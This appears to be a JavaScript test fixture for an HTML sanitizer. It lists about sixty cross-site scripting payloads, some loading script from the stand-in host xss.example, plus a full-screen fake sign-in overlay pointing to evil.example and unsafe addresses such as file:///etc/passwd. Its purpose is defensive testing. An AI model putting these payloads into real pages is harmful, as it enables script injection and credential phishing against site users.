/**
 * Script-injection samples in the forms filters are known to miss: case and entity tricks, broken
 * tags, event handlers, script addresses in every attribute that loads something, style and meta
 * tricks, and quotes that close an attribute or a script text. Each one, if it ever ran, would call
 * `RAN` (sets the page's witness flag and opens a dialog), so either witness tells.
 */
export const RAN = "top.__xssRan=1,alert(1)";
const CODES = "top.__xssRan=1,alert(String.fromCharCode(88,83,83))";
const entities = (text, form) => [...text].map((c) => form(c.charCodeAt(0))).join("");
const SCRIPT_ADDRESS = `javascript:${RAN}`;

/**
 * Server HTML that runs nothing but would take the app down or over: phone links whose % escape is
 * broken (a reader that throws on them blanks the screen), a link styled to cover the whole app,
 * and a block that borrows the app's own full-screen layer.
 */
export const HOSTILE_HTML = [
  '<a href="tel:%">Call us</a>',
  '<a href="tel:1800%">Call the helpdesk</a>',
  '<a href="tel:+91%E0%A4">Call the office</a>',
  '<a href="https://evil.example/login" style="position:fixed;inset:0;z-index:2147483647;background:#fff">Your session has expired. Tap to sign in again.</a>',
  '<div class="dialog-layer">Covering layer</div>',
];

export const XSS_PAYLOADS = [
  `<script>${RAN}</script>`,
  `<SCRIPT SRC=http://xss.example/xss.js></SCRIPT>`,
  `<IMG SRC="${SCRIPT_ADDRESS}">`,
  `<IMG SRC=JaVaScRiPt:${RAN}>`,
  `<IMG SRC=\`javascript:${RAN}\`>`,
  `<a onmouseover="${RAN}">xxs link</a>`,
  `<IMG """><SCRIPT>${RAN}</SCRIPT>">`,
  `<IMG SRC=# onmouseover="${RAN}">`,
  `<IMG SRC=/ onerror="${CODES}"></img>`,
  `<img src=x onerror="${entities(RAN, (n) => `&#${String(n).padStart(7, "0")}`)}">`,
  `<IMG SRC=${entities(SCRIPT_ADDRESS, (n) => `&#${n};`)}>`,
  `<IMG SRC=${entities(SCRIPT_ADDRESS, (n) => `&#x${n.toString(16)}`)}>`,
  `<IMG SRC="jav\tascript:${RAN};">`,
  `<IMG SRC="jav&#x09;ascript:${RAN};">`,
  `<IMG SRC="jav&#x0A;ascript:${RAN};">`,
  `<IMG SRC=" &#14;  javascript:${RAN};">`,
  `<SCRIPT/XSS SRC="http://xss.example/xss.js"></SCRIPT>`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${RAN}>`,
  `<<SCRIPT>${RAN};//\\<</SCRIPT>`,
  `<SCRIPT SRC=//xss.example/.j>`,
  `<IMG SRC="\`<javascript:${RAN}>\`"`,
  `<iframe src=http://xss.example/scriptlet.html <`,
  `</TITLE><SCRIPT>${RAN};</SCRIPT>`,
  `<INPUT TYPE="IMAGE" SRC="${SCRIPT_ADDRESS};">`,
  `<BODY BACKGROUND="${SCRIPT_ADDRESS}">`,
  `<IMG DYNSRC="${SCRIPT_ADDRESS}">`,
  `<IMG LOWSRC="${SCRIPT_ADDRESS}">`,
  `<svg/onload=${RAN}>`,
  `<svg><script>${RAN}</script></svg>`,
  `<details open ontoggle=${RAN}>`,
  `<video><source onerror="${RAN}"></video>`,
  `<audio src=x onerror=${RAN}>`,
  `<STYLE>li {list-style-image: url("${SCRIPT_ADDRESS}");}</STYLE><UL><LI>XSS</br>`,
  `<LINK REL="stylesheet" HREF="${SCRIPT_ADDRESS};">`,
  `<STYLE>@import'http://xss.example/xss.css';</STYLE>`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=${SCRIPT_ADDRESS};">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,PHNjcmlwdD50b3AuX194c3NSYW49MSxhbGVydCgxKTwvc2NyaXB0Pg">`,
  `<IFRAME SRC="${SCRIPT_ADDRESS};"></IFRAME>`,
  `<IFRAME SRC=# onmouseover="${RAN}"></IFRAME>`,
  `<FRAMESET><FRAME SRC="${SCRIPT_ADDRESS};"></FRAMESET>`,
  `<TABLE BACKGROUND="${SCRIPT_ADDRESS}">`,
  `<DIV STYLE="background-image: url(${SCRIPT_ADDRESS})">`,
  `<DIV STYLE="width: expression(${RAN});">`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9InRvcC5fX3hzc1Jhbj0xLGFsZXJ0KDEpIi8+" type="image/svg+xml">`,
  `<a href="${SCRIPT_ADDRESS}">tap me</a>`,
  `<a href="vbscript:msgbox(1)">tap me</a>`,
  `<a href="data:text/html,<script>${RAN}</script>">tap me</a>`,
  `<form action="${SCRIPT_ADDRESS}"><button>go</button></form>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RAN}>`,
  `<noscript><p title="</noscript><img src=x onerror=${RAN}>">`,
  `"><script>${RAN}</script>`,
  `'><img src=x onerror=${RAN}>`,
  `';${RAN};//`,
  `\\";${RAN};//`,
  `</script><script>${RAN}</script>`,
  `{{constructor.constructor('${RAN}')()}}`,
  `\${${RAN}}`,
  ...HOSTILE_HTML,
];

/** Addresses that must never be framed, opened, loaded or downloaded. */
export const UNSAFE_ADDRESSES = [
  SCRIPT_ADDRESS,
  ` JaVaScRiPt:${RAN}`,
  `java\tscript:${RAN}`,
  "vbscript:msgbox(1)",
  "data:text/html;base64,PHNjcmlwdD50b3AuX194c3NSYW49MSxhbGVydCgxKTwvc2NyaXB0Pg",
  "file:///etc/passwd",
  "intent://evil.example#Intent;scheme=http;end",
  "blob:http://evil.example/1",
];
